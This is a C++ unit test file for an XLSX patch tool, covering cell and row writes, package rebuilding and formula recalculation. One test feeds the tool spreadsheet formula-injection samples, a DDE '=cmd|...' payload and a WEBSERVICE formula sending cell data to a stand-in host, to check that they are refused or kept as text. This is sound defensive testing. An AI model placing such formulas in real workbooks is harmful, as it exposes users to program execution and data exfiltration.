#include <gtest/gtest.h>

#include <zip.h>

#include "core/utils/json.h"
#include "xlsx_patch_fixture.h"

using namespace xfx;

namespace {

Book simple() {
  return book(
      {{"Data",
        rowsXml(
            "<row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>Depth</t></is></c><c r=\"B1\" s=\"1\"><v>5</v></c></row>"
            "<row r=\"3\" spans=\"1:2\"><c r=\"A3\"><v>1</v></c><c r=\"C3\"><v>3</v></c></row>")},
       {"Other", rowsXml("")}});
}

XlsxPatchResult runPatch(const Book& b, const char* operations, const QSet<QString>& text = {}) {
  return XlsxPatch::apply(b.zip(), ops(operations), text);
}

QByteArray sheetOf(const XlsxPatchResult& r, int n = 1) {
  return unzip(r.output)["xl/worksheets/sheet" + QString::number(n) + ".xml"];
}

TEST(XlsxPatchLoop, CanApplyNamesEveryOperation) {
  EXPECT_FALSE(XlsxPatch::canApply(ops("[]")));
  EXPECT_FALSE(XlsxPatch::canApply(ops("[{\"op\":\"set_cell\"},{\"op\":\"merge\"}]")));
  EXPECT_FALSE(XlsxPatch::canApply(ops("[{\"cell\":\"A1\"}]")));
  EXPECT_TRUE(XlsxPatch::canApply(
      ops("[{\"op\":\"set_cell\"},{\"op\":\"set_row\"},{\"op\":\"append_row\"},{\"op\":\"rename_sheet\"},"
          "{\"op\":\"insert_values\"},{\"op\":\"insert_rows\"},{\"op\":\"delete_rows\"},{\"op\":\"fill_down\"}]")));
  // apply fails only the unknown operation.
  const auto r = runPatch(simple(), "[{\"op\":\"merge\"},{\"op\":\"set_cell\",\"cell\":\"D4\",\"value\":7}]");
  EXPECT_EQ(r.failed, QStringList{"merge: merge cannot be done in place"});
  EXPECT_EQ(r.done, QStringList{"set Data!D4"});
}

TEST(XlsxPatchLoop, EachOperationIsAllOrNothing) {
  // The second writes C3 and then fails on its shared master: nothing of it stays.
  Book b = simple();
  b.add("xl/worksheets/sheet1.xml",
        QString::fromLatin1(kDecl) + "<worksheet xmlns=\"" + kMain + "\">" +
            rowsXml("<row r=\"1\"><c r=\"A1\"><v>1</v></c><c r=\"B1\"><f t=\"shared\" ref=\"B1:B2\" "
                    "si=\"0\">A1*2</f><v>2</v></c></row>"
                    "<row r=\"2\"><c r=\"A2\"><v>2</v></c><c r=\"B2\"><f t=\"shared\" si=\"0\"/><v>4</v></c></row>") +
            "</worksheet>");
  const auto r = runPatch(b,
                          "[{\"op\":\"set_cell\",\"cell\":\"C1\",\"value\":\"one\"},"
                          "{\"op\":\"set_row\",\"row\":1,\"values\":[\"9\",\"9\"]},"
                          "{\"op\":\"set_cell\",\"cell\":\"C2\",\"value\":\"three\"}]");
  ASSERT_EQ(r.failed.size(), 1);
  EXPECT_EQ(r.failed[0], "set_row: B1 holds a formula that other cells share; write the values next to it instead");
  EXPECT_EQ(r.done, (QStringList{"set Data!C1", "set Data!C2"}));
  EXPECT_EQ(r.touchedSheets, QStringList{"Data"});
  Doc d(sheetOf(r));
  EXPECT_EQ(d.inl("C1"), "one");
  EXPECT_EQ(d.inl("C2"), "three");
  EXPECT_EQ(d.v("A1"), "1");  // the failed row write left A1 alone
  EXPECT_EQ(d.v("B2"), "4");  // worked out again by the calculator
}

TEST(XlsxPatchLoop, SheetsAreFoundByNameInWorkbookOrder) {
  // The workbook lists sheet2.xml first: a missing "sheet" means that one.
  Book b = simple();
  b.add("xl/workbook.xml", QString::fromLatin1(kDecl) + "<workbook xmlns=\"" + kMain + "\" xmlns:r=\"" + kRel +
                               "\"><sheets><sheet name=\"Mud &amp; Gas\" sheetId=\"2\" r:id=\"rId2\"/>"
                               "<sheet name=\"Data\" sheetId=\"1\" r:id=\"rId1\"/></sheets></workbook>");
  // Target before Id, and a Target from the package root.
  b.add("xl/_rels/workbook.xml.rels",
        QString::fromLatin1(kDecl) +
            "<Relationships xmlns=\"http://schemas.openxmlformats.org/package/2006/relationships\">"
            "<Relationship Target=\"/xl/worksheets/sheet1.xml\" Type=\"x/worksheet\" Id=\"rId1\"/>"
            "<Relationship Id=\"rId2\" Type=\"x/worksheet\" Target=\"worksheets/sheet2.xml\"/>"
            "<Relationship Id=\"rId9\" Type=\"x/calcChain\" Target=\"calcChain.xml\"/></Relationships>");
  const auto r = runPatch(b,
                          "[{\"op\":\"set_cell\",\"cell\":\"A1\",\"value\":1},"
                          "{\"op\":\"set_cell\",\"sheet\":\"  data \",\"cell\":\"D1\",\"value\":2},"
                          "{\"op\":\"set_cell\",\"sheet\":\"Mud & Gas\",\"cell\":\"A2\",\"value\":3},"
                          "{\"op\":\"rename_sheet\",\"sheet\":\"Nope\",\"new_name\":\"X\"}]");
  EXPECT_EQ(r.done, (QStringList{"set Mud & Gas!A1", "set Data!D1", "set Mud & Gas!A2"}));
  EXPECT_EQ(r.failed, QStringList{"rename_sheet: sheet \"Nope\" not found; sheets: Mud & Gas, Data"});
  EXPECT_EQ(Doc(sheetOf(r, 2)).v("A1"), "1");
  EXPECT_EQ(Doc(sheetOf(r, 1)).v("D1"), "2");
}

TEST(XlsxPatchLoop, PackageIsRebuiltEntryByEntry) {
  Book b = simple();
  b.add("xl/calcChain.xml", "<calcChain/>");
  b.part("[Content_Types].xml")
      .replace("</Types>",
               "<Override PartName=\"/xl/calcChain.xml\" ContentType=\"application/vnd.calcChain+xml\"/></Types>");
  b.part("xl/_rels/workbook.xml.rels")
      .replace("</Relationships>",
               "<Relationship Id=\"rId9\" Type=\"x/calcChain\" Target=\"calcChain.xml\"/></Relationships>");
  b.add("docProps/app.xml", "<Properties>\x01 odd but kept</Properties>");
  PackageParts withFolder = b.parts;
  withFolder.insert(withFolder.begin() + 2, {"xl/media/", QByteArray()});
  const QByteArray input = zipParts(withFolder);
  const auto r = XlsxPatch::apply(input, ops("[{\"op\":\"set_cell\",\"cell\":\"A3\",\"value\":2}]"));
  auto in = unzip(input);
  auto out = unzip(r.output);
  QStringList want;
  for (const auto& p : b.parts)
    if (p.first != "xl/calcChain.xml") want << p.first;
  EXPECT_EQ(names(r.output), want);  // stored order, no folder, no calculation chain
  EXPECT_FALSE(out["[Content_Types].xml"].contains("calcChain"));
  EXPECT_FALSE(out["xl/_rels/workbook.xml.rels"].contains("calcChain"));
  for (const char* same : {"_rels/.rels", "xl/styles.xml", "docProps/app.xml", "xl/worksheets/sheet2.xml"})
    EXPECT_EQ(out[same], in[same]) << same;
  EXPECT_NE(out["xl/worksheets/sheet1.xml"], in["xl/worksheets/sheet1.xml"]);
  EXPECT_TRUE(
      out["xl/worksheets/sheet1.xml"].startsWith("<?xml version=\"1.0\" encoding=\"UTF-8\" standalone=\"yes\"?>"));
  // Rebuilt even when nothing was done.
  const auto none = XlsxPatch::apply(input, ops("[{\"op\":\"set_cell\",\"cell\":\"x\"}]"));
  EXPECT_EQ(none.failed, QStringList{"set_cell: cell must look like \"B3\""});
  EXPECT_FALSE(names(none.output).contains("xl/calcChain.xml"));
}

// The parts as a package that stores every entry uncompressed, but `deflated`, deflated at
// the fastest level.
QByteArray storedZip(const PackageParts& parts, const QString& deflated) {
  zip_error_t err;
  zip_error_init(&err);
  zip_source_t* mem = zip_source_buffer_create(nullptr, 0, 0, &err);
  zip_source_keep(mem);
  zip_t* z = zip_open_from_source(mem, ZIP_TRUNCATE, &err);
  for (const auto& [name, bytes] : parts) {
    zip_source_t* src = zip_source_buffer(z, bytes.constData(), zip_uint64_t(bytes.size()), 0);
    const zip_int64_t i = zip_file_add(z, name.toUtf8().constData(), src, ZIP_FL_ENC_UTF_8);
    if (name == deflated) zip_set_file_compression(z, zip_uint64_t(i), ZIP_CM_DEFLATE, 1);
    else zip_set_file_compression(z, zip_uint64_t(i), ZIP_CM_STORE, 0);
  }
  zip_close(z);
  zip_source_open(mem);
  zip_source_seek(mem, 0, SEEK_END);
  QByteArray out(qsizetype(zip_source_tell(mem)), '\0');
  zip_source_seek(mem, 0, SEEK_SET);
  zip_source_read(mem, out.data(), zip_uint64_t(out.size()));
  zip_source_close(mem);
  zip_source_free(mem);
  return out;
}

// Each entry's compression method and compressed size, by name.
std::map<QString, std::pair<int, zip_uint64_t>> methods(const QByteArray& package) {
  std::map<QString, std::pair<int, zip_uint64_t>> out;
  zip_error_t err;
  zip_error_init(&err);
  zip_source_t* src = zip_source_buffer_create(package.constData(), zip_uint64_t(package.size()), 0, &err);
  zip_t* z = zip_open_from_source(src, ZIP_RDONLY, &err);
  for (zip_int64_t i = 0; i < zip_get_num_entries(z, 0); ++i) {
    zip_stat_t st;
    zip_stat_index(z, zip_uint64_t(i), 0, &st);
    out[QString::fromUtf8(st.name)] = {st.comp_method, st.comp_size};
  }
  zip_discard(z);
  return out;
}

TEST(XlsxPatchLoop, PartsNoOperationChangesAreCopiedThroughAsStored) {
  // What is written anew comes out deflated; what is copied through keeps its stored form,
  // uncompressed or deflated as it was; the bytes of both read back whole.
  Book b = book({{"Data", rowsXml("<row r=\"1\"><c r=\"A1\"><v>1</v></c></row>")}, {"Other", rowsXml("")}},
                "<calcPr fullCalcOnLoad=\"1\"/>");
  QByteArray picture("\x89PNG\r\n\x1a\n");
  for (int i = 0; picture.size() < 20000; ++i) picture += QByteArray::number(i * 7919 % 1000) + ' ';
  b.part("xl/media/image1.png") = picture;
  const QByteArray input = storedZip(b.parts, "xl/media/image1.png");
  const auto r = XlsxPatch::apply(input, ops("[{\"op\":\"set_cell\",\"cell\":\"B1\",\"value\":2}]"));
  ASSERT_EQ(r.done, QStringList{"set Data!B1"});
  const auto in = unzip(input), out = unzip(r.output);
  const auto was = methods(input), how = methods(r.output);
  EXPECT_EQ(names(r.output), names(input));
  for (const auto& [name, bytes] : b.parts) {
    // The workbook already works itself out on load and names no calculation chain.
    const bool changed = name == "xl/worksheets/sheet1.xml";
    if (changed) {
      EXPECT_EQ(how.at(name).first, ZIP_CM_DEFLATE);
    } else {
      EXPECT_EQ(how.at(name), was.at(name)) << name.toStdString();
      EXPECT_EQ(out.at(name), in.at(name)) << name.toStdString();
    }
  }
  // Deflated anew, the picture would not come out at the size the fastest level gave it.
  EXPECT_NE(was.at("xl/media/image1.png").second,
            methods(zipParts({{"xl/media/image1.png", picture}})).at("xl/media/image1.png").second);
  EXPECT_EQ(Doc(out.at("xl/worksheets/sheet1.xml")).v("B1"), "2");
  // A second patch of the patched package reads it as the first did.
  const auto again = XlsxPatch::apply(r.output, ops("[{\"op\":\"set_cell\",\"cell\":\"C1\",\"value\":3}]"));
  EXPECT_EQ(Doc(unzip(again.output).at("xl/worksheets/sheet1.xml")).v("B1"), "2");
  EXPECT_EQ(unzip(again.output).at("xl/media/image1.png"), picture);
}

TEST(XlsxPatchLoop, ASheetReadForAFormulaButNotChangedIsCopiedThroughAsStored) {
  // The calculator reads Other to work out Data!B1; its stored bytes are let go once its
  // tree is made, and what they held still tells that it came out unchanged.
  Book b = book({{"Data", rowsXml("<row r=\"1\"><c r=\"A1\"><v>1</v></c></row>")},
                 {"Other", rowsXml("<row r=\"1\"><c r=\"A1\"><v>5</v></c></row>")}},
                "<calcPr fullCalcOnLoad=\"1\"/>");
  const QByteArray input = storedZip(b.parts, "xl/worksheets/sheet2.xml");
  const auto r = XlsxPatch::apply(input, ops("[{\"op\":\"set_cell\",\"cell\":\"B1\",\"value\":\"=Other!A1*2\"}]"));
  ASSERT_EQ(r.done, QStringList{"set Data!B1"});
  EXPECT_EQ(Doc(unzip(r.output).at("xl/worksheets/sheet1.xml")).v("B1"), "10");
  EXPECT_EQ(methods(r.output).at("xl/worksheets/sheet2.xml"), methods(input).at("xl/worksheets/sheet2.xml"));
  EXPECT_EQ(unzip(r.output).at("xl/worksheets/sheet2.xml"), unzip(input).at("xl/worksheets/sheet2.xml"));
}

TEST(XlsxPatchLoop, CalculationOnLoadTakesItsPlaceInTheWorkbook) {
  struct Case {
    const char* extra;
    const char* want;
  } cases[] = {
      {"<calcPr calcId=\"191029\"/>", "<calcPr calcId=\"191029\" fullCalcOnLoad=\"1\"/>"},
      {"<calcPr calcId=\"1\"></calcPr>", "<calcPr calcId=\"1\" fullCalcOnLoad=\"1\"></calcPr>"},
      {"<calcPr fullCalcOnLoad=\"0\"/>", "<calcPr fullCalcOnLoad=\"0\"/>"},
      {"", "</sheets><calcPr fullCalcOnLoad=\"1\"/></workbook>"},
      // After definedNames, before what the schema puts later.
      {"<definedNames><definedName name=\"x\">Data!$A$1</definedName></definedNames><pivotCaches><pivotCache "
       "cacheId=\"1\" r:id=\"rId8\"/></pivotCaches><extLst/>",
       "</definedNames><calcPr fullCalcOnLoad=\"1\"/><pivotCaches>"},
      {"<fileRecoveryPr repairLoad=\"1\"/>", "</sheets><calcPr fullCalcOnLoad=\"1\"/><fileRecoveryPr"},
      {"<extLst><ext uri=\"x\"/></extLst>", "</sheets><calcPr fullCalcOnLoad=\"1\"/><extLst>"},
  };
  for (const auto& c : cases) {
    const Book b = book({{"Data", rowsXml("")}}, QString::fromLatin1(c.extra));
    const auto r = XlsxPatch::apply(b.zip(), ops("[{\"op\":\"set_cell\",\"cell\":\"A1\",\"value\":1}]"));
    const QByteArray wb = unzip(r.output)["xl/workbook.xml"];
    EXPECT_TRUE(wb.contains(c.want)) << c.extra << "\n" << wb.toStdString();
    EXPECT_EQ(wb.count("calcPr "), 1) << c.extra;
  }
}

TEST(XlsxPatchLoop, WholeCallFailures) {
  EXPECT_THROW(XlsxPatch::apply("not a zip", ops("[]")), std::runtime_error);
  Book noRels = simple();
  noRels.parts.erase(std::find_if(noRels.parts.begin(), noRels.parts.end(),
                                  [](auto& p) { return p.first == "xl/_rels/workbook.xml.rels"; }));
  try {
    XlsxPatch::apply(noRels.zip(), ops("[]"));
    ADD_FAILURE();
  } catch (const std::runtime_error& e) {
    EXPECT_STREQ(e.what(), "xl/_rels/workbook.xml.rels is missing");
  }
  // Keys of the wrong kind end the call, never a crash and never a failed line.
  for (const char* bad :
       {"[{\"op\":\"set_row\",\"row\":\"x\",\"values\":[1]}]", "[{\"op\":\"set_row\",\"row\":2,\"values\":5}]",
        "[{\"op\":\"append_row\",\"values\":{\"a\":1}}]", "[5]"})
    EXPECT_THROW(runPatch(simple(), bad), XlsxBadOperation) << bad;
}

TEST(XlsxPatchCells, ValuesBecomeFormulasNumbersOrText) {
  struct Case {
    const char* value;  // JSON
    const char* f;
    const char* v;
    const char* text;
  } cases[] = {
      {"\"=SUM(B2:B9)\"", "SUM(B2:B9)", "", ""},
      {"\"1,250.5\"", "", "1250.5", ""},
      {"12", "", "12", ""},
      {"2.5", "", "2.5", ""},
      {"\"-3.5\"", "", "-3.5", ""},
      {"\"4e3\"", "", "4e3", ""},
      {"\"0.25\"", "", "0.25", ""},
      {"\"007\"", "", "", "007"},
      {"true", "", "", "true"},
      {"\"12 ft\"", "", "", "12 ft"},
      // Commas only between groups of three; no infinities, NaN or hexadecimal.
      {"\"1,2,3\"", "", "", "1,2,3"},
      {"\"12,34\"", "", "", "12,34"},
      {"\"1e999\"", "", "", "1e999"},
      {"\"NaN\"", "", "", "NaN"},
      {"\"inf\"", "", "", "inf"},
      {"\"0x1F\"", "", "", "0x1F"},
      // "=" alone is text, not an empty formula.
      {"\"=\"", "", "", "="},
      {"\"=   \"", "", "", "=   "},
      // Characters XML 1.0 forbids are dropped, so the rest of the sheet still reads.
      {"\"a\\u0001b\\u001fc\"", "", "", "abc"},
  };
  for (const auto& c : cases) {
    const std::string op = std::string("[{\"op\":\"set_cell\",\"cell\":\"D5\",\"value\":") + c.value + "}]";
    const auto r = runPatch(simple(), op.c_str());
    ASSERT_TRUE(r.failed.isEmpty()) << c.value << r.failed.join(";").toStdString();
    Doc d(sheetOf(r));
    EXPECT_EQ(d.f("D5"), c.f) << c.value;
    if (*c.f == 0) {
      EXPECT_EQ(d.v("D5"), c.v) << c.value;
    }
    EXPECT_EQ(d.inl("D5"), c.text) << c.value;
    EXPECT_EQ(d.t("D5"), *c.text ? "inlineStr" : "") << c.value;
    EXPECT_FALSE(sheetOf(r).contains("&#")) << c.value;
  }
}

TEST(XlsxPatchCells, PlacementStylesAndEmptyValues) {
  const auto r = runPatch(simple(),
                          "[{\"op\":\"set_cell\",\"cell\":\"B3\",\"value\":\"x\"},"
                          "{\"op\":\"set_cell\",\"cell\":\"A2\",\"value\":4},"
                          "{\"op\":\"set_cell\",\"cell\":\"B1\",\"value\":null},"
                          "{\"op\":\"set_cell\",\"cell\":\"Z9\",\"value\":\"\"}]");
  Doc d(sheetOf(r));
  QStringList order;
  for (auto x : d.doc.select_nodes("//*[local-name()='c']")) order << x.node().attribute("r").value();
  EXPECT_EQ(order, (QStringList{"A1", "B1", "A2", "A3", "B3", "C3"}));
  EXPECT_EQ(d.attr("//*[@r='3']", "spans"), "");  // a cell was added to row 3
  EXPECT_EQ(d.attr("//*[@r='B1']", "s"), "1");    // emptied, style kept
  EXPECT_FALSE(d.cell("B1").child("v"));
  EXPECT_FALSE(d.cell("Z9"));
  EXPECT_EQ(d.count("//*[@r='9']"), 0);
  // Writing a member of a shared formula replaces only that cell.
  Book b = simple();
  b.add("xl/worksheets/sheet1.xml",
        QString::fromLatin1(kDecl) + "<worksheet xmlns=\"" + kMain + "\">" +
            rowsXml("<row r=\"1\"><c r=\"B1\"><f t=\"shared\" ref=\"B1:B3\" si=\"0\">A1*2</f></c></row>"
                    "<row r=\"2\"><c r=\"B2\"><f t=\"shared\" si=\"0\"/></c></row>"
                    "<row r=\"3\"><c r=\"B3\"><f t=\"shared\" si=\"0\"/></c></row>") +
            "</worksheet>");
  const auto m = runPatch(b, "[{\"op\":\"set_cell\",\"cell\":\"B2\",\"value\":5}]");
  EXPECT_TRUE(m.failed.isEmpty());
  Doc md(sheetOf(m));
  EXPECT_EQ(md.v("B2"), "5");
  EXPECT_EQ(md.f("B3"), "");
  EXPECT_EQ(md.attr("//*[@r='B3']/*[local-name()='f']", "si"), "0");
}

TEST(XlsxPatchCells, FormulaGuardAndOutsideReach) {
  Book b = book({{"Data", rowsXml("<row r=\"1\"><c r=\"A1\" t=\"s\"><v>0</v></c><c r=\"B1\"><v>5</v></c><c r=\"C1\" "
                                  "t=\"s\"><v>1</v></c></row>"
                                  "<row r=\"2\"><c r=\"A2\"/></row>") +
                              "<mergeCells count=\"1\"><mergeCell ref=\"A4:C5\"/></mergeCells>"}},
                {}, {"Depth", "<r><t>東京</t></r><rPh sb=\"0\" eb=\"2\"><t>トウキョウ</t></rPh>"});
  struct Case {
    const char* cell;
    const char* value;
    const char* failed;
  } cases[] = {
      {"A1", "=B1",
       "set_cell: Data!A1 holds the label \"Depth\", which a formula would replace. Check the row: formulas go "
       "in the data rows below the header."},
      // Phonetic runs are not part of the label.
      {"C1", "=B1",
       "set_cell: Data!C1 holds the label \"東京\", which a formula would replace. Check the row: formulas go "
       "in the data rows below the header."},
      {"B1", "=A2", ""},
      {"A1", "plain text", ""},
      {"B5", "=B1",
       "set_cell: Data!B5 is inside a merged block, so a formula there would be hidden. Check the row: "
       "formulas go in the data rows."},
      {"A4", "=B1", ""},
      {"D1", "=WEBSERVICE(\"http://x.example/?\"&A1)",
       "set_cell: D1: formulas that reach outside the workbook (WEBSERVICE) are not written here; write the value "
       "instead"},
      {"D1", "=hyperlink(\"http://x\")",
       "set_cell: D1: formulas that reach outside the workbook (HYPERLINK) are not written here; write the value "
       "instead"},
      {"D1", "=cmd|'/c calc'!A1",
       "set_cell: D1: formulas that reach outside the workbook (a link to another program) are not written here; write "
       "the value instead"},
      {"D1", "=[1]Sheet1!A5",
       "set_cell: D1: formulas that reach outside the workbook (another workbook) are not written here; write the "
       "value instead"},
      {"D1", "=_xlfn.IMAGE(\"x\")",
       "set_cell: D1: formulas that reach outside the workbook (IMAGE) are not written here; write the value instead"},
      {"D1", "=\"WEBSERVICE(|[1]\"&B1", ""},
      {"D1", "=SUM(MYCALL(1))", ""},
  };
  for (const auto& c : cases) {
    Json o = Json::array({{{"op", "set_cell"}, {"cell", c.cell}, {"value", c.value}}});
    const auto r = XlsxPatch::apply(b.zip(), o);
    EXPECT_EQ(r.failed.join(";"), QString::fromUtf8(c.failed)) << c.cell << " " << c.value;
  }
  // Page text that must stay text: a value beginning "=" is written as an inline string.
  const QString page = QStringLiteral("=cmd|'/c calc'!A1");
  Json o = Json::array({{{"op", "set_cell"}, {"cell", "A1"}, {"value", page.toStdString()}}});
  const auto r = XlsxPatch::apply(b.zip(), o, {page});
  EXPECT_TRUE(r.failed.isEmpty());
  EXPECT_EQ(Doc(sheetOf(r)).inl("A1"), page);
  EXPECT_TRUE(r.flags.isEmpty());
}

TEST(XlsxPatchCells, RowsAppendedAndSetAndTheUsedRange) {
  Book b = book(
      {{"Data", "<dimension ref=\"A1:F40\"/>" +
                    rowsXml("<row r=\"40\"><c r=\"F40\"><v>1</v></c></row><row r=\"41\"><c r=\"A41\" s=\"1\"/></row>"
                            "<row r=\"42\" s=\"1\" customFormat=\"1\"/>")}});
  const auto r = XlsxPatch::apply(b.zip(), ops("[{\"op\":\"append_row\",\"values\":[\"a\",2]},"
                                               "{\"op\":\"set_row\",\"row\":0,\"values\":[1]},"
                                               "{\"op\":\"set_row\",\"row\":7},"
                                               "{\"op\":\"set_cell\",\"cell\":\"H45\",\"value\":1},"
                                               "{\"op\":\"set_cell\",\"cell\":\"B2000000\",\"value\":1},"
                                               "{\"op\":\"set_row\",\"row\":3,\"values\":[null,\"x\"]}]"));
  EXPECT_EQ(r.done, (QStringList{"added row 41 to Data", "set row 7 in Data", "set Data!H45", "set row 3 in Data"}));
  EXPECT_EQ(r.failed, (QStringList{"set_row: row must be 1 or more", "set_cell: cell must lie within A1:XFD1048576"}));
  Doc d(sheetOf(r));
  EXPECT_EQ(d.inl("A41"), "a");
  EXPECT_EQ(d.attr("//*[@r='A41']", "s"), "1");
  EXPECT_EQ(d.v("B41"), "2");
  EXPECT_EQ(d.attr("//*[local-name()='dimension']", "ref"), "A1:H45");
  EXPECT_FALSE(d.cell("A3"));
  EXPECT_EQ(d.inl("B3"), "x");
}

TEST(XlsxPatchCells, FormulaWarningsOfTheCalculatorPass) {
  Book b = book({{"Data", rowsXml("<row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>Depth</t></is></c></row>"
                                  "<row r=\"2\"><c r=\"A2\"><v>3</v></c></row>")}});
  auto r = XlsxPatch::apply(b.zip(), ops("[{\"op\":\"set_cell\",\"cell\":\"B2\",\"value\":\"=A1*2\"},"
                                         "{\"op\":\"set_cell\",\"cell\":\"C2\",\"value\":\"=A2*2\"},"
                                         "{\"op\":\"append_row\",\"values\":[\"=A1+1\"]}]"));
  // And what is saved without a result is said, for the spreadsheet to work out on opening.
  EXPECT_EQ(
      r.flags,
      (QStringList{"Data: these formulas could not be worked out: B2. Check they point at numbers, not at labels.",
                   "Data: 2 formula(s) could not be worked out here (B2, A3): they were saved without a result, "
                   "and the workbook is marked to be worked out again when Excel or LibreOffice opens it. Say so "
                   "when you give figures that use them."}));
  EXPECT_EQ(Doc(sheetOf(r)).v("C2"), "6");
  r = XlsxPatch::apply(b.zip(), ops("[{\"op\":\"set_row\",\"row\":5,\"values\":[\"=A7\",\"=SUM(A8:A9)\",\"=A7*4\"]}]"));
  EXPECT_EQ(r.flags,
            QStringList{"Data: every formula just written comes to 0, so the numbers are not in the rows they use. "
                        "Check which rows and sheet hold the data."});
  // A division by 0 is not worked out here: no result is stored, and the answer says so.
  r = XlsxPatch::apply(b.zip(), ops("[{\"op\":\"set_cell\",\"cell\":\"B2\",\"value\":\"=A2/(A2-3)\"}]"));
  EXPECT_EQ(
      r.flags,
      (QStringList{"Data: these formulas could not be worked out: B2. Check they point at numbers, not at labels.",
                   "Data: 1 formula(s) could not be worked out here (B2): they were saved without a result, and "
                   "the workbook is marked to be worked out again when Excel or LibreOffice opens it. Say so "
                   "when you give figures that use them."}));
  EXPECT_FALSE(Doc(sheetOf(r)).cell("B2").child("v"));
}

}  // namespace
